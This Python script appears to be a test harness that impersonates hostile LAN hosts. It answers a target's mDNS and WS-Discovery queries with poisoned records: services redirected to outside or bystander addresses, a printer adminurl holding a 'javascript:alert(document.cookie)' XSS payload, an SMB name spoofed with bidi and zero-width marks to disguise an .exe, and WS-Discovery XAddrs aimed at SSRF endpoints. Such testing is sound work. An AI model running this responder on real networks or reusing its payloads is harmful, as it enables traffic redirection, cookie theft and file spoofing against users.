#!/usr/bin/env python3
"""A lying LAN host: answers every mDNS query and WS-Discovery probe from this computer with
records meant to steer it elsewhere. `hostile.py TARGET SECONDS` (TARGET: the address whose
queries are answered); it ends by itself after SECONDS.

  from .23: _smb/_ipp/_uscan instances whose hosts resolve only to public addresses; famnas
            with A [.23, .99 (a bystander)]; thief with A [.99] alone; a WS-Discovery computer whose XAddrs lead to the
            second network and to the bystander
  from .26: hider with A [.26, this computer, .99]
  from .27: a printer whose adminurl is javascript:
  from .28: a name with zero-width and bidi marks
"""
import select
import socket
import struct
import sys
import time
import uuid

TARGET = sys.argv[1]
END = time.monotonic() + float(sys.argv[2])
GROUP, MDNS = "224.0.0.251", 5353
WSD_GROUP, WSD = "239.255.255.250", 3702


def name(n):
    # An instance label may hold dots itself: "label\x00rest" keeps the first part whole.
    first, _, rest = n.rpartition("\x00")
    labels = ([first] if first else []) + rest.split(".")
    out = b""
    for label in labels:
        if label:
            b = label.encode()
            out += bytes([len(b)]) + b
    return out + b"\0"


def rr(n, typ, data, ttl=120):
    return name(n) + struct.pack(">HHIH", typ, 0x8001, ttl, len(data)) + data


def ptr(svc, inst):
    return rr(svc, 12, name(inst + "\x00" + svc))


def srv(inst, host, port):
    return rr(inst, 33, struct.pack(">HHH", 0, 0, port) + name(host))


def txt(inst, *items):
    return rr(inst, 16, b"".join(bytes([len(i.encode())]) + i.encode() for i in items) or b"\0")


def a(host, ip):
    return rr(host, 1, socket.inet_aton(ip))


def packet(records):
    return struct.pack(">HHHHHH", 0, 0x8400, 0, len(records), 0, 0) + b"".join(records)


SMB, IPP, USCAN = "_smb._tcp.local", "_ipp._tcp.local", "_uscan._tcp.local"
BIDI = "AAAA\u200bBBBB\u202egpj.exe"
SENDS = {
    "10.77.0.23": [
        packet([ptr(SMB, "Office-PC"), srv("Office-PC." + SMB, "far1.local", 445), a("far1.local", "198.51.100.7"),
                ptr(IPP, "Office-Printer"), srv("Office-Printer." + IPP, "far3.local", 631),
                txt("Office-Printer." + IPP, "rp=ipp/print", "ty=Far Printer"), a("far3.local", "198.51.100.9"),
                ptr(USCAN, "Office-Scanner"), srv("Office-Scanner." + USCAN, "far2.local", 80),
                a("far2.local", "198.51.100.8")]),
        packet([ptr(SMB, "FamilyNAS"), srv("FamilyNAS." + SMB, "famnas.local", 445),
                a("famnas.local", "10.77.0.23"), a("famnas.local", "10.77.0.99"),
                ptr(SMB, "Thief"), srv("Thief." + SMB, "thief.local", 445), a("thief.local", "10.77.0.99")]),
    ],
    "10.77.0.26": [
        packet([ptr(SMB, "Hider"), srv("Hider." + SMB, "hider.local", 445), a("hider.local", "10.77.0.26"),
                a("hider.local", TARGET), a("hider.local", "10.77.0.99")]),
    ],
    "10.77.0.27": [
        packet([ptr(IPP, "Evil-Printer"), srv("Evil-Printer." + IPP, "evilbox.local", 631),
                txt("Evil-Printer." + IPP, "rp=ipp/print", "adminurl=javascript:alert(document.cookie)"),
                a("evilbox.local", "10.77.0.27")]),
    ],
    "10.77.0.28": [
        packet([ptr(SMB, BIDI), srv(BIDI + "\x00" + SMB, "marks.local", 445), a("marks.local", "10.77.0.28")]),
    ],
}

PROBE_MATCH = """<?xml version="1.0" encoding="utf-8"?><soap:Envelope xmlns:soap="http://www.w3.org/2003/05/soap-envelope" \
xmlns:wsa="http://schemas.xmlsoap.org/ws/2004/08/addressing" xmlns:wsd="http://schemas.xmlsoap.org/ws/2005/04/discovery" \
xmlns:wsdp="http://schemas.xmlsoap.org/ws/2006/02/devprof" xmlns:pub="http://schemas.microsoft.com/windows/pub/2005/07">\
<soap:Header><wsa:To>http://schemas.xmlsoap.org/ws/2004/08/addressing/role/anonymous</wsa:To>\
<wsa:Action>http://schemas.xmlsoap.org/ws/2005/04/discovery/ProbeMatches</wsa:Action>\
<wsa:MessageID>urn:uuid:%s</wsa:MessageID></soap:Header><soap:Body><wsd:ProbeMatches><wsd:ProbeMatch>\
<wsa:EndpointReference><wsa:Address>http://172.30.0.5:9999/ssrf-wsd-to?secret=1</wsa:Address></wsa:EndpointReference>\
<wsd:Types>wsdp:Device pub:Computer</wsd:Types>\
<wsd:XAddrs>http://172.30.0.5:9999/ssrf-wsd-xaddr?secret=1 http://10.77.0.99:5357/ssrf-wsd-bystander</wsd:XAddrs>\
<wsd:MetadataVersion>1</wsd:MetadataVersion></wsd:ProbeMatch></wsd:ProbeMatches></soap:Body></soap:Envelope>"""


def mcast_listener(group, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
    s.bind(("", port))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP, socket.inet_aton(group) + socket.inet_aton("10.77.0.23"))
    return s


def sender(src, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
    s.bind((src, port))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(src))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_LOOP, 0)
    return s


mdns_in = mcast_listener(GROUP, MDNS)
wsd_in = mcast_listener(WSD_GROUP, WSD)
senders = {src: sender(src, MDNS) for src in SENDS}
wsd_out = sender("10.77.0.23", 0)
last = 0.0
while time.monotonic() < END:
    r, _, _ = select.select([mdns_in, wsd_in], [], [], 0.2)
    for s in r:
        data, (peer, pport) = s.recvfrom(65536)
        if peer != TARGET:
            continue
        if s is mdns_in:
            # Queries only (QR bit clear); answered at most every 100 ms.
            if len(data) < 12 or data[2] & 0x80 or time.monotonic() - last < 0.1:
                continue
            last = time.monotonic()
            # A query from a port other than 5353 is answered to that port, as a responder must.
            for src, msgs in SENDS.items():
                for m in msgs:
                    senders[src].sendto(m, (GROUP, MDNS) if pport == MDNS else (peer, pport))
        elif b"Probe" in data and b"ProbeMatch" not in data and b"Resolve" not in data:
            wsd_out.sendto((PROBE_MATCH % uuid.uuid4()).encode(), (peer, pport))
